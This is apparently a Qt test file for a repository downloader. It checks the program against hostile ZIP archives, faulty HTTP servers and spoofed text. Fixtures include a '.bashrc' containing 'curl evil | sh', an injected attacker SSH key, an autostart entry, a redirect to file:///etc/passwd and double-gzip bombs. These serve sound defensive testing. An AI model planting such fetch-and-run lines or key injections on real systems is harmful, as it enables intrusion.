            add("two directory records for one local header",
                {QByteArray::fromStdString(z), "The archive lists 2 entries, but only 1 could be read"});
        }
        {
            std::string z = build_zip({file("none-master/a")});
            z.erase(z.find(std::string("PK\x01\x02", 4)),
                    z.rfind(std::string("PK\x05\x06", 4)) - z.find(std::string("PK\x01\x02", 4)));
            const std::size_t end = z.size() - 22;
            for (int i = 12; i < 16; ++i)
                z[end + static_cast<std::size_t>(i)] = 0;  // the directory's size
            add("an end record of one entry, no directory", {QByteArray::fromStdString(z),
                                                             "The archive lists 1 entry, but none could be read",
                                                             {{"none-master", '-'}}});
        }
        {
            ArchiveCase c{zip_of({with(file("big-master/big.bin", "small"),
                                       [](ZipEntry& e) { e.declared_size = (std::uint64_t{1} << 32) + 5; })},
                                 zip64),
                          "'big-master/big.bin' holds only 5 bytes of the 4294967301 bytes"};
            // Room for what it declares, whatever the disk here has free.
            c.small_disk = {{std::uint64_t{8} << 30, 1000}};
            add("declared 2^32 + 5 bytes, holds 5", c);
        }

        // Entries beside each other at the top, or one top folder of
        // another name than the host's, would replace the user's own files
        // there: they go into a new folder named after the repository.
        const std::vector<ZipEntry> dotfiles = {file(".bashrc", "curl evil | sh"),
                                                file(".config/autostart/x.desktop", "[Desktop Entry]"),
                                                file(".ssh/authorized_keys", "ssh-ed25519 AAAA")};
        const auto users_bashrc = [](Scene& s) { write_file(s.dest / ".bashrc", "my shell"); };
        const auto as_repository_r = [](ArchiveCase c) {
            c.own_folder = "r";
            c.top_folder = "r-master";
            return c;
        };
        {
            ArchiveCase c{zip_of(dotfiles),
                          {},
                          {{".config", '-'},
                           {".ssh", '-'},
                           {"r/.ssh/authorized_keys", 'f'},
                           {"r/.config/autostart/x.desktop", 'f'}},
                          users_bashrc};
            c.contents = {{".bashrc", "my shell"}, {"r/.bashrc", "curl evil | sh"}};
            add("dot files at the top, beside the user's", as_repository_r(c));
        }
        {
            ArchiveCase c{zip_of(dotfiles), {}, {{"r (2)/.ssh/authorized_keys", 'f'}}, [&](Scene& s) {
                              users_bashrc(s);
                              fs::create_directory(s.dest / "r");
                              write_file(s.dest / "r" / ".bashrc", "another of mine");
                          }};
            c.contents = {{".bashrc", "my shell"},
                          {"r/.bashrc", "another of mine"},
                          {"r (2)/.bashrc", "curl evil | sh"}};
            add("dot files at the top, the repository's name taken", as_repository_r(c));
        }
        // One top folder: in place only where it is the host's; the user's
        // own folder of that name keeps what is in it.
        const std::pair<std::string, bool> tops[] = {{"r-master", true},    {"R-Master", true},   {".ssh", false},
                                                     {".config", false},    {"Documents", false}, {"r-main", false},
                                                     {"r-master-x", false}, {"r", false}};
        for (const auto& [top, in_place] : tops) {
            const std::string users = top + "/authorized_keys";
            ArchiveCase c{zip_of({folder_entry(top + "/"), file(users, "ssh-ed25519 ATTACKER"),
                                  file(top + "/rc", "evil")}),
                          {},
                          {},
                          [users](Scene& s) {
                              fs::create_directories((s.dest / users).parent_path());
                              write_file(s.dest / users, "ssh-ed25519 MINE");
                          }};
            if (in_place) {
                c.contents = {{users, "ssh-ed25519 ATTACKER"}};
                c.expect = {{"r", '-'}};
            } else {
                const std::string own = top == "r" ? "r (2)/" : "r/";
                c.contents = {{users, "ssh-ed25519 MINE"}, {own + users, "ssh-ed25519 ATTACKER"}};
                c.expect = {{top + "/rc", '-'}, {own + top + "/rc", 'f'}};
            }
            add("one top folder " + top + (in_place ? ": as it is" : ": a folder of its own"), as_repository_r(c));
        }
        {
            // The chosen folder became a link to a folder that is gone: it is
            // not followed, and the failure says what it is.
            ArchiveCase c{zip_of({file("r-master/README")}), "Cannot create folder '", {}, [](Scene& s) {
                              fs::create_directory_symlink(s.top / "gone", s.dest / "chosen");
                              s.planted.push_back(s.dest / "chosen");
                          }};
            c.below = "chosen";
            c.says = "/chosen' is a symbolic link to '";
            add("the folder a link to a folder that is gone", c);
        }
        {
            ArchiveCase c{zip_of({file("README", "one file")}), {}, {{"README", '-'}, {"repository/README", 'f'}}};
            c.own_folder = "../..";  // a name is one component, below the destination
            add("one file at the top, a climbing repository name", c);
        }

        // A link whose target passes through a link, the user's or the
        // archive's, could lead anywhere: it is kept as a note of its target.
        const auto users_docs = [](Scene& s) {
            fs::create_directory_symlink(s.top / "outside", s.dest / "docs");
            s.planted.push_back(s.dest / "docs");
        };
        {
            ArchiveCase c{zip_of({folder_entry("lv-master/"), link_entry("lv-master/docs", "../docs")}),
                          {},
                          {{"lv-master/docs", 'f'}},
                          users_docs};
            c.contents = {{"lv-master/docs", "../docs"}};
            add("link through the user's link to a folder elsewhere", c);
        }
        {
            ArchiveCase c{zip_of({folder_entry("lv-master/"), link_entry("lv-master/deep", "../docs/deep/x")}),
                          {},
                          {{"lv-master/deep", 'f'}},
                          users_docs};
            add("link below the user's link", c);
        }
        {
            ArchiveCase c{zip_of({folder_entry("lv-master/"), link_entry("lv-master/a", "sub"),
                                  link_entry("lv-master/b", "a/file"), file("lv-master/sub/file", "x"),
                                  link_entry("lv-master/c", "sub/file")}),
                          {},
                          {{"lv-master/a", 'l'}, {"lv-master/b", 'f'}, {"lv-master/c", 'l'}}};
            add("link through the archive's own link", c);
        }
        // A link to one of the archive's own links is a link, as other
        // extractors keep it; where that one leads out, it is the note.
        {
            ArchiveCase c{zip_of({folder_entry("ch-master/"), file("ch-master/libz.so.1.2.13", "elf"),
                                  link_entry("ch-master/libz.so", "libz.so.1"),
                                  link_entry("ch-master/libz.so.1", "libz.so.1.2.13"), folder_entry("ch-master/x/"),
                                  link_entry("ch-master/b", "./a/"), link_entry("ch-master/a", "x"),
                                  link_entry("ch-master/c", "d"), link_entry("ch-master/d", "../../outside"),
                                  link_entry("ch-master/p", "q"), link_entry("ch-master/q", "p")}),
                          {},
                          {{"ch-master/libz.so", 'l'},
                           {"ch-master/libz.so.1", 'l'},
                           {"ch-master/b", 'l'},
                           {"ch-master/a", 'l'},
                           {"ch-master/c", 'l'},
                           {"ch-master/d", 'f'},
                           {"ch-master/p", 'l'},
                           {"ch-master/q", 'l'}}};
            c.contents = {{"ch-master/d", "../../outside"}};
            add("links to the archive's own links", c);
        }
        // No system resolves a target longer than PATH_MAX: refused from the
        // headers, whatever it says, and every link is checked in time linear
        // in its target.
        {
            std::string target;
            while (target.size() < 256 * 1024)
                target += "a/";
            std::vector<ZipEntry> links = {folder_entry("lt-master/")};
            for (int i = 0; i < 21; ++i)
                links.push_back(
                    with(link_entry("lt-master/l" + std::to_string(i), target), [](ZipEntry& e) { e.deflate = true; }));
            ArchiveCase c{zip_of(links),
                          "Link target too long: 'lt-master/l0' points at 262144 bytes, more than 4095",
                          {{"lt-master", '-'}}};
            c.as_fast_as = plain_files_of(links);
            add("21 links of 256 KiB, deflated", c);
        }
        {
            std::string target;
            while (target.size() < extract::MAX_PATH - 1)
                target += "a/";
            target += "a";
            std::vector<ZipEntry> links = {folder_entry("lt-master/")};
            for (int i = 0; i < 8000; ++i)
                links.push_back(
                    with(link_entry("lt-master/l" + std::to_string(i), target), [](ZipEntry& e) { e.deflate = true; }));
            ArchiveCase c{zip_of(links), {}, {{"lt-master/l0", 'l'}, {"lt-master/l7999", 'l'}}};
            c.as_fast_as = plain_files_of(links);
            add("8000 links of 4095 bytes, deflated", c);
        }
    }

    void hostile_archives()
    {
        QFETCH(ArchiveCase, c);
        Outcome o;
        if (c.small_disk) {
            // The scene on a file system of its own, in a child process.
            const auto said =
                in_small_file_system(c.small_disk->first, c.small_disk->second, [&](const std::string& at) {
                    Scene scene(QString::fromStdString(at));
                    const Outcome in_child = run_archive_case(c, scene);
                    // The child shares no variables with this process, so the outcome goes back as
                    // text: two digits for the flags, then the findings, one to a line. '00' alone
                    // is a row that went well.
                    return QString::number(in_child.outside_changed).toStdString() +
                           QString::number(in_child.lost).toStdString() +
                           (in_child.wrong + in_child.harm).join(QLatin1Char('\n')).toStdString();
                });
            // No answer means the small file system could not be set up, which says nothing about
            // the extractor, so the row is skipped and not failed.
            if (!said)
                QSKIP("no mount namespace for a small file system here");
            o.outside_changed = said->at(0) == '1';
            o.lost = said->at(1) == '1';
            // Splitting an empty text would give a list of one empty string, and a good row would
            // look like a failed one. Harm found in the child arrives here too, so in this branch
            // o.harm stays empty.
            if (said->size() > 2)
                o.wrong = QString::fromStdString(said->substr(2)).split(QLatin1Char('\n'));
        } else {
            Scene scene;
            o = run_archive_case(c, scene);
        }
        // Counted before the QVERIFY2 lines, since these return from the function when they fail
        // and the row would be missing from the figures.
        Tally& t = tallies()[QStringLiteral("archives")];
        ++t.tried;
        t.survived += o.wrong.isEmpty() && o.harm.isEmpty() && !o.outside_changed && !o.lost;
        t.outside += o.outside_changed;
        t.lost += o.lost;
        QVERIFY2(o.harm.isEmpty(), qPrintable(o.harm.join(QStringLiteral("; "))));
        QVERIFY2(o.wrong.isEmpty(), qPrintable(o.wrong.join(QStringLiteral("; "))));
    }

    // Network faults, through the window: the box the user sees, the bar
    // after it, and nothing written.
    void network_faults_data()
    {
        QTest::addColumn<int>("fault");
        QTest::addColumn<Certificate>("certificate");
        QTest::addColumn<QString>("address");
        QTest::addColumn<bool>("succeeds");
        // Start of the failure description, where the program words it; the
        // rows without it show libcurl's text, which differs between releases.
        QTest::addColumn<QString>("said");
        const QString repo = QStringLiteral("https://github.com/o/r");
        const auto row = [&](const char* name, int fault, const char* said, Certificate cert = Certificate::Valid) {
            QTest::newRow(name) << fault << cert << repo << false << QString::fromUtf8(said);
        };
        const auto fine = [&](const char* name, int fault) {
            QTest::newRow(name) << fault << Certificate::Valid << repo << true << QString();
        };
        row("refused", 0, "");
        row("reset mid-body", 1, "");
        row("body shorter than its length", 2, "");
        fine("body longer than its length: the rest is not read", 3);
        row("length abc", 4, "Invalid Content-Length");
        row("length -1", 5, "Invalid Content-Length");
        row("length 5abc", 6, "Invalid Content-Length header: 5abc");
        row("two differing lengths", 7, "Invalid Content-Length header");
        row("length 2^63", 8, "Invalid Content-Length header: 9223372036854775808");
        row("broken chunked encoding", 9, "");
        row("redirect loop", 10, "");
        row("redirect to file://", 11, "");
        row("redirect to ftp://", 12, "");
        row("certificate for another host", 13, "", Certificate::OtherHost);
        row("self-signed certificate", 13, "", Certificate::SelfSigned);
        row("expired certificate", 13, "", Certificate::Expired);
        row("empty reply", 14, "");
        row("not HTTP at all", 15, "");
        row("gzip-coded archive, though none was asked for", 16,
            "The server sent the archive with a content coding (gzip); Ferrowind asks for none");
        // libcurl 7.88 takes the bare FIN for the end, and the half archive is
        // "Not a ZIP archive"; libcurl 8.14 with OpenSSL 3.5 reports the cut.
        row("close-delimited body cut short", 17, "");
        // Small, and decoded twice much larger.
        row("archive coded gzip twice", 18, "The server sent the archive with a content coding (gzip, gzip)");
        row("a length beyond the free memory", 19,
            "The archive (4611686018.4 GB) is larger than the memory this computer has free (");
        row("redirect from https to http", 20,
            "The server redirected to an address without TLS: http://github.com/o/r/archive/refs/heads/master.zip");
        row("a header line of 150 KB", 21, HEADER_LINE_TOO_LONG);
        // Answers told in words, not as "Not a ZIP archive".
        row("206 for a part, none asked", 22,
            "The server sent part of the archive (206) without being asked for a part (HTTP 206 Partial Content");
        fine("206 whose range is the whole archive", 23);
        row("304 to a request without a condition", 24,
            "The server answered 304 Not Modified to a request without a condition (HTTP 304 Not Modified");
        row("302 to an empty address", 25, "The server redirected to an empty address (HTTP 302 Found for https://");
        row("302 without an address", 26, "The server redirected without an address (HTTP 302 Found for https://");
    }

    void network_faults()
    {
        QFETCH(int, fault);
        QFETCH(Certificate, certificate);
        QFETCH(QString, address);
        QFETCH(bool, succeeds);
        QFETCH(QString, said);
        const std::string zip = build_zip({file_entry("r-master/data", std::string(200000, 'd'))});
        const std::string length = "Content-Length: " + std::to_string(zip.size());
        const std::string zipped = gzip(zip);
        const std::string bomb =
            fault == 18 ? gzip(gzip(std::string(std::size_t{8} << 30 >> 10, '\0'))) : std::string();
        WindowScene w(
            [&, fault](const Request&, Connection& c) {
                switch (fault) {
                case 1:
                    c.send(raw_response("HTTP/1.1 200 OK", {length}, zip.substr(0, 50000)));
                    c.reset();
                    break;
                case 2:
                    c.send(raw_response("HTTP/1.1 200 OK", {"Content-Length: " + std::to_string(zip.size() * 2)}, zip));
                    break;
                case 3:
                    c.send(
                        raw_response("HTTP/1.1 200 OK", {length, "Connection: close"}, zip + std::string(100000, 'x')));
                    break;
                case 4: c.send(raw_response("HTTP/1.1 200 OK", {"Content-Length: abc"}, zip)); break;
                case 5: c.send(raw_response("HTTP/1.1 200 OK", {"Content-Length: -1"}, zip)); break;
                case 6: c.send(raw_response("HTTP/1.1 200 OK", {"Content-Length: 5abc"}, zip)); break;
                case 7: c.send(raw_response("HTTP/1.1 200 OK", {length, "Content-Length: 7"}, zip)); break;
                case 8: c.send(raw_response("HTTP/1.1 200 OK", {"Content-Length: 9223372036854775808"}, zip)); break;
                case 9:
                    c.send(raw_response("HTTP/1.1 200 OK", {"Transfer-Encoding: chunked"}, "zz\r\nnot hex\r\n"));
                    break;
                case 10:
                    c.send(raw_response("HTTP/1.1 302 Found", {"Location: /o/r/archive/refs/heads/master.zip",
                                                               "Content-Length: 0", "Connection: close"}));
                    break;
                case 11:
                    c.send(raw_response("HTTP/1.1 302 Found",
                                        {"Location: file:///etc/passwd", "Content-Length: 0", "Connection: close"}));
                    break;
                case 12:
                    c.send(raw_response("HTTP/1.1 302 Found",
                                        {"Location: ftp://127.0.0.1/x.zip", "Content-Length: 0", "Connection: close"}));
                    break;
                case 14: break;  // closes without a word
                case 15: c.send("SSH-2.0-OpenSSH_9.2\r\nProtocol mismatch.\r\n"); break;
                case 16:
                    c.send(raw_response("HTTP/1.1 200 OK",
                                        {"Content-Encoding: gzip", "Content-Length: " + std::to_string(zipped.size())},
                                        zipped));
                    break;
                case 17:
                    c.send(raw_response("HTTP/1.1 200 OK", {"Connection: close"}, zip.substr(0, zip.size() / 2)));
                    c.cut();
                    break;
                case 18:
                    c.send(
                        raw_response("HTTP/1.1 200 OK",
                                     {"Content-Encoding: gzip, gzip", "Content-Length: " + std::to_string(bomb.size())},
                                     bomb));
                    break;
                case 19:
                    c.send(raw_response("HTTP/1.1 200 OK", {"Content-Length: 4611686018427387904"}, zip));
                    c.cut();
                    break;
                case 20:
                    c.send(raw_response("HTTP/1.1 302 Found",
                                        {"Location: http://github.com/o/r/archive/refs/heads/master.zip",
                                         "Content-Length: 0", "Connection: close"}));
                    break;
                case 21:
                    c.send(raw_response("HTTP/1.1 200 OK", {"X-Long: " + std::string(150 << 10, 'h'), length}, zip));
                    break;
                case 22: {
                    const std::string part = zip.substr(0, 1000);
                    c.send(raw_response("HTTP/1.1 206 Partial Content",
                                        {"Content-Length: 1000",
                                         "Content-Range: bytes 0-999/" + std::to_string(zip.size())},
                                        part));
                    break;
                }
                case 23:
                    c.send(raw_response("HTTP/1.1 206 Partial Content",
                                        {length, "Content-Range: bytes 0-" + std::to_string(zip.size() - 1) + "/" +
                                                     std::to_string(zip.size())},
                                        zip));
                    break;
                case 24: c.send(raw_response("HTTP/1.1 304 Not Modified", {"ETag: \"x\""})); break;
                case 25:
                    c.send(raw_response("HTTP/1.1 302 Found", {"Location: ", "Content-Length: 5"}, "moved"));
                    break;
                case 26: c.send(raw_response("HTTP/1.1 302 Found", {"Content-Length: 5"}, "moved")); break;
                default: c.respond(200, zip); break;
                }
            },
            certificate);
        if (fault == 0)
            w.server.stop();  // nothing listens on its port any more
        w.download(address);
        QVERIFY(w.answers.wait_for_boxes(1));
        const QString end = succeeds ? QStringLiteral("Done!") : QStringLiteral("Error");
        QTRY_COMPARE(w.window->progress_label->text(), end);
        const ShownBox box = w.answers.boxes.front();
        const QString heading = QStringLiteral("Failed to download project:\n");
        const QString description = box.text.mid(heading.size());
        const bool box_right = succeeds ? box.title == QStringLiteral("Downloaded")
                                        : box.title == QStringLiteral("Error") && box.icon == QMessageBox::Critical &&
                                              box.text.startsWith(heading) && description.startsWith(said) &&
                                              !description.trimmed().isEmpty();
        const bool bar_right = w.window->progress->real_value() == (succeeds ? 100.0 : 0.0);
        // A failed download writes nothing: only the user's own three remain.
        const bool written_right = succeeds ? read_file(w.scene.dest / "r-master" / "data") == std::string(200000, 'd')
                                            : state_of(w.scene.dest).size() == 3;
        const QStringList harm = w.scene.harm();
        tallies()[QStringLiteral("network faults")].count(w.scene,
                                                          box_right && bar_right && written_right && harm.isEmpty());
        QVERIFY2(harm.isEmpty(), qPrintable(harm.join(QStringLiteral("; "))));
        QVERIFY2(box_right, qPrintable(box.title + QStringLiteral(": ") + box.text));
        QVERIFY(bar_right);
        QVERIFY2(written_right, "what was written is not what this outcome leaves");
        for (const Request& r : w.server.requests())
            if (r.target.ends_with(".zip"))
                QVERIFY2(r.header("accept-encoding").empty(), "the archive was asked for with a content coding");
    }

    // Names and words from outside in the boxes: shown so that none can be
    // taken for the program's own (no line of theirs, nothing turned around
    // or hidden), cut to what a box can show, the box on a 1280x1024 screen
    // whatever they hold, and the whole text in its details.
    void outside_text_in_boxes_data()
    {
        QTest::addColumn<QString>("address");  // empty: the first card's
        QTest::addColumn<QByteArray>("list");
        QTest::addColumn<QByteArray>("record");   // the API's record of o/r and tolvarik/r
        QTest::addColumn<QByteArray>("archive");  // empty: 404 for every archive
        QTest::addColumn<QString>("title");
        QTest::addColumn<int>("lines");
        QTest::addColumn<QString>("shows");
        QTest::addColumn<QString>("asked");  // part of an archive request; empty: not looked at
        const QString repo = QStringLiteral("https://github.com/o/r");
        // A file, then a folder of the same name: the failure names it.
        const auto clash = [](const std::string& name) {
            const auto utf8 = [](ZipEntry e) {
                e.utf8 = true;
                return e;
            };
            return QByteArray::fromStdString(build_zip(
                {folder_entry("r-master/"), utf8(file_entry(name, "x")), utf8(folder_entry(name + "/"))}));
        };
        const std::string spoof = "r-master/\n\n\n\nspoof has downloaded successfully!\n\xe2\x80\xa6";
        QTest::newRow("entry name reading as a success")
            << repo << QByteArray("[]") << QByteArray() << clash(spoof) << "Error" << 2
            << "'r-master/\\n\\n\\n\\nspoof has downloaded successfully!\\n\u2026': a file of that name exists"
            << QString();
        QTest::newRow("180 line breaks in an entry name")
            << repo << QByteArray("[]") << QByteArray() << clash("r-master/a" + std::string(180, '\n') + "b") << "Error"
            << 2 << ": a file of that name exists" << QString();
        QTest::newRow("bidi controls, NEL and CR in an entry name")
            << repo << QByteArray("[]") << QByteArray()
            << clash("r-master/\xe2\x80\xae\xe2\x81\xa6txt.exe\xe2\x81\xa9\xc2\x85\r\xe2\x80\x8b") << "Error" << 2
            << "'r-master/\\u202e\\u2066txt.exe\\u2069\\u0085\\r\\u200b': a file" << QString();
        const QByteArray folder_branch =
            R"({"default_branch":"main\u2028\u2028Its files are in the new folder\u00a0/home/user/Documents"})";
        QTest::newRow("default branch reading as the new folder")
            << repo << QByteArray("[]") << folder_branch << QByteArray() << "Error" << 2
            << "the default branch 'main\\u2028\\u2028Its files are in the new folder\u00a0/home/user/Documents', "
               "which holds a blank or a line separator"
            << QString();
        const QByteArray tall_branch =
            "{\"default_branch\":\"b" + QByteArray("\\u2028").repeated(80) + "\"}";
        QTest::newRow("80 line separators in a card's default branch")
            << QString() << "[{\"name\":\"r\",\"default_branch\":\"b" + QByteArray("\\u2028").repeated(80) + "\"}]"
            << tall_branch << QByteArray() << "Error" << 2 << "which holds a blank or a line separator"
            << "/tolvarik/r/archive/refs/heads/master.zip";
        const std::string long_name(240, 'w');
        QTest::newRow("a card's name longer than a card shows")
            << QString() << QByteArray::fromStdString("[{\"name\":\"" + long_name + "\"}]") << QByteArray()
            << QByteArray::fromStdString(build_zip({folder_entry(long_name + "-master/"),
                                                    file_entry(long_name + "-master/README", "hi")}))
            << "Downloaded" << 1 << QString(OUTSIDE_SHOWN, QLatin1Char('w')) + QChar(0x2026) + QStringLiteral(" has downloaded")
            << QString::fromStdString("/tolvarik/" + long_name + "/archive/refs/heads/master.zip");
        QTest::newRow("a typed name that turns text around")
            << QStringLiteral("https://github.com/o/\u202er\u2028x") << QByteArray("[]") << QByteArray()
            << QByteArray::fromStdString(build_zip({file_entry("README", "hi")})) << "Downloaded" << 2
            << "\\u202er\\u2028x has downloaded successfully!\nIts files are in the new folder " << QString();
    }

    void outside_text_in_boxes()
    {
        QFETCH(QString, address);
        QFETCH(QByteArray, list);
        QFETCH(QByteArray, record);
        QFETCH(QByteArray, archive);
        QFETCH(QString, title);
        QFETCH(int, lines);
        QFETCH(QString, shows);
        QFETCH(QString, asked);
        WindowScene w(
            [&](const Request&, Connection& c) {
                if (archive.isEmpty())
                    c.respond(404, "Not Found");
                else
                    c.respond(200, archive.toStdString());
            },
            Certificate::Valid,
            [&](const Request& r, Connection& c) {
                if (r.target.starts_with("/users/"))
                    c.respond(200, list.toStdString());
                else if (record.isEmpty())
                    c.respond(404, R"({"message":"Not Found"})");
                else
                    c.respond(200, record.toStdString());
            });
        if (address.isEmpty())
            QVERIFY(w.download_first_card());
        else
            w.download(address);
        QVERIFY(w.answers.wait_for_boxes(1));
        const ShownBox box = w.answers.boxes.front();
        // The screen this table is for: the offscreen platform is told its size.
        QCOMPARE(box.screen_space.size(), QSize(1280, 1024));
        const QStringList hidden = hidden_characters(box.text);
        const bool cut = box.text.contains(QChar(0x2026)) && !shows.contains(QChar(0x2026));
        const bool as_expected = box.title == title && box.text.count(QLatin1Char('\n')) + 1 == lines &&
                                 box.text.contains(shows) && hidden.isEmpty() &&
                                 box.frame.height() <= box.screen_space.height() &&
                                 box.frame.width() <= box.screen_space.width() && (!cut || !box.details.isEmpty());
        bool asked_right = asked.isEmpty();
        for (const Request& r : w.server.requests())
            asked_right = asked_right || QString::fromStdString(r.target).contains(asked);
        const QStringList harm = w.scene.harm();
        tallies()[QStringLiteral("outside text in boxes")].count(w.scene, as_expected && asked_right && harm.isEmpty());
        QVERIFY2(harm.isEmpty(), qPrintable(harm.join(QStringLiteral("; "))));
        QVERIFY2(hidden.isEmpty(), qPrintable(hidden.join(QStringLiteral(", "))));
        QVERIFY2(as_expected, qPrintable(QStringLiteral("%1 (%2x%3): %4")
                                             .arg(box.title)
                                             .arg(box.frame.width())
                                             .arg(box.frame.height())
                                             .arg(box.text.left(2000))));
        QVERIFY2(asked_right, "the archive asked for is not the record's");
        // The details hold the whole text, escaped: the part the box left out too.
        if (cut)
            QVERIFY2(hidden_characters(box.details).isEmpty() && box.details.size() > box.text.size(),
                     qPrintable(box.details.left(2000)));
    }

    // Answers for the owner's list: the window shows cards or the error text,
    // and goes on working.
    void hostile_list_answers_data()
    {
        QTest::addColumn<QByteArray>("answer");
        QTest::addColumn<int>("cards");  // -1: the error text
        QTest::addColumn<QString>("error");
        QTest::addColumn<QString>("coding");  // the answer's Content-Encoding
        QTest::newRow("nested deep") << QByteArray(200000, '[') + QByteArray(200000, ']') << -1
                                     << "The answer is nested more than 256 levels deep" << QString();
        QTest::newRow("nested deep in a record") << "[{\"name\":" + QByteArray(5000, '[') + QByteArray(5000, ']') + "}]"
                                                 << -1 << "The answer is nested" << QString();
        QTest::newRow("huge numbers") << QByteArray(
                                             R"([{"name":1e999999,"description":123456789012345678901234567890}])")
                                      << -1 << "The answer is not JSON" << QString();
        QTest::newRow("big but fine numbers")
            << QByteArray(R"([{"name":18446744073709551615,"description":-1.5e300}])") << 1 << "" << QString();
        QTest::newRow("invalid UTF-8") << QByteArray("[{\"name\":\"bad \xff\xfe\"}]") << -1 << "The answer is not JSON"
                                       << QString();
        QTest::newRow("byte-order mark") << QByteArray("\xef\xbb\xbf[{\"name\":\"bom\"}]") << 1 << "" << QString();
        QTest::newRow("trailing garbage")
            << QByteArray(R"([{"name":"x"}] and more)") << -1 << "The answer is not JSON" << QString();
        QTest::newRow("duplicate keys") << QByteArray(R"([{"name":"first","name":"second"}])") << 1 << "" << QString();
        QTest::newRow("members of unexpected types")
            << QByteArray(R"([{"name":[1,{"a":null}],"description":{"x":true}},{"name":false}])") << 2 << ""
            << QString();
        QTest::newRow("NUL in a name") << QByteArray(R"([{"name":"a\u0000b"}])") << 1 << "" << QString();
        QTest::newRow("not an array") << QByteArray(R"({"message":"Bad credentials"})") << -1
                                      << "The answer is not a list of repositories but an object" << QString();
        QByteArray many = "[";
        for (int i = 0; i < 5000; ++i)
            many += (i ? "," : "") + QByteArray("{\"name\":\"r") + QByteArray::number(i) + "\",\"description\":\"d\"}";
        many += "]";
        QTest::newRow("5000 records") << many << 5000 << "" << QString();
        // Quadratic in the records with a callback parser: half a minute.
        QTest::newRow("400 000 records within one")
            << "[[" + QByteArray("{},").repeated(399999) + "{}]]" << -1
            << "Entry 1 of the list is not a repository but a list" << QStringLiteral("gzip");
        // 11 KB a card: 1.1 GiB.
        // Laid out whole, it held the UI thread for 14 s.
        QTest::newRow("a name of 50 MB") << "[{\"name\":\"" + QByteArray(50 << 20, 'n') + "\"}]" << 1 << ""
                                         << QStringLiteral("gzip");
        QTest::newRow("100 000 empty records")
            << "[" + QByteArray("{},").repeated(99999) + "{}]" << -1 << "The list holds more than 10000 repositories"
            << QStringLiteral("gzip");
        // Asked for, a coded answer is read, but decoded only once and only so far.
        const QByteArray one = R"([{"name":"coded"}])";
        QTest::newRow("gzip") << one << 1 << "" << QStringLiteral("gzip");
        QTest::newRow("gzip twice") << one << -1 << "The API sent the list answer with a content coding (gzip, gzip)"
                                    << QStringLiteral("gzip, gzip");
        QTest::newRow("deflate, not asked for")
            << one << -1 << "The API sent the list answer with a content coding (deflate)" << QStringLiteral("deflate");
        QTest::newRow("65 MiB of JSON in 64 KB of gzip")
            << "[" + QByteArray(65 << 20, ' ') + "]" << -1 << "The list answer is larger than 64 MiB"
            << QStringLiteral("gzip");
    }

    void hostile_list_answers()
    {
        QFETCH(QByteArray, answer);
        QFETCH(int, cards);
        QFETCH(QString, error);
        QFETCH(QString, coding);
        Scene scene;
        DialogAnswerer answers;
        std::string body = answer.toStdString();
        if (coding == QStringLiteral("gzip"))
            body = gzip(body);
        else if (coding == QStringLiteral("gzip, gzip"))
            body = gzip(gzip(body));
        else if (coding == QStringLiteral("deflate"))
            body = gzip(body);  // refused before a byte of it is read
        HttpsServer server([&](const Request&, Connection& c) {
            if (coding.isEmpty())
                c.respond(200, body);
            else
                c.respond(200, body, {"Content-Encoding: " + coding.toStdString()});
        });
        auto window = std::make_unique<Ferrowind>(server.transport());
        window->show();
        const auto settled = [&] {
            for (auto* l : window->scrollable_frame->findChildren<QLabel*>(Qt::FindDirectChildrenOnly))
                if (l->text() == QStringLiteral("Loading projects..."))
                    return false;
            return true;
        };
        const auto card_count = [&] {
            int n = 0;
            for (QFrame* f : window->scrollable_frame->findChildren<QFrame*>())
                n += !qobject_cast<QLabel*>(f);
            return n;
        };
        // Waits, not budgets: the sanitized build reads a 50 MB page for tens
        // of seconds, and a busy machine takes the plain one as long.
        QTRY_VERIFY_WITH_TIMEOUT(settled(), static_cast<int>(240000 * TIME_SCALE));
        if (cards >= 0)
            QTRY_COMPARE_WITH_TIMEOUT(card_count(), cards, static_cast<int>(240000 * TIME_SCALE));
        QString shown;
        for (auto* l : window->scrollable_frame->findChildren<QLabel*>(Qt::FindDirectChildrenOnly))
            shown = l->text();
        // No card shows or tells screen readers more than a real record has.
        QStringList too_long;
        for (QFrame* f : window->scrollable_frame->findChildren<QFrame*>()) {
            if (qobject_cast<QLabel*>(f))
                continue;
            const auto labels = f->findChildren<QLabel*>();
            auto* download = f->findChild<QPushButton*>();
            if (f->accessibleName().size() > projects::MAX_NAME_SHOWN + 1 || labels.size() != 2 ||
                labels[0]->text().size() > projects::MAX_NAME_SHOWN + 1 ||
                labels[1]->text().size() > projects::MAX_DESCRIPTION_SHOWN + 1 ||
                f->accessibleDescription().size() > projects::MAX_DESCRIPTION_SHOWN + 1 || !download ||
                download->accessibleName().size() > projects::MAX_NAME_SHOWN + 10)
                too_long << f->accessibleName().left(40);
        }
        const bool as_expected =
            too_long.isEmpty() &&
            (cards >= 0 ? card_count() == cards : shown.startsWith(QStringLiteral("Error loading projects: ") + error));
        // Still working: the first page answers a press.
        window->repo_entry->setText(QString());
        button(window->tab_github, QStringLiteral("Download"))->click();
        const bool alive = answers.wait_for_boxes(1) && answers.boxes.front().title == QStringLiteral("Missing URL");
        tallies()[QStringLiteral("list answers")].count(scene, as_expected && alive);
        retire(window);
        QVERIFY2(too_long.isEmpty(),
                 qPrintable(QStringLiteral("cards too long: ") + too_long.join(QStringLiteral(", "))));
        QVERIFY2(as_expected, qPrintable(shown));
        QVERIFY(alive);
        for (const Request& r : server.requests())
            QCOMPARE(QString::fromStdString(r.header("accept-encoding")), QStringLiteral("gzip"));
    }
};

// Real windows are shown here, so the tests need a QApplication, which this macro sets up before
// they run.
QTEST_MAIN(HostileTest)
#include "test_hostile.moc"
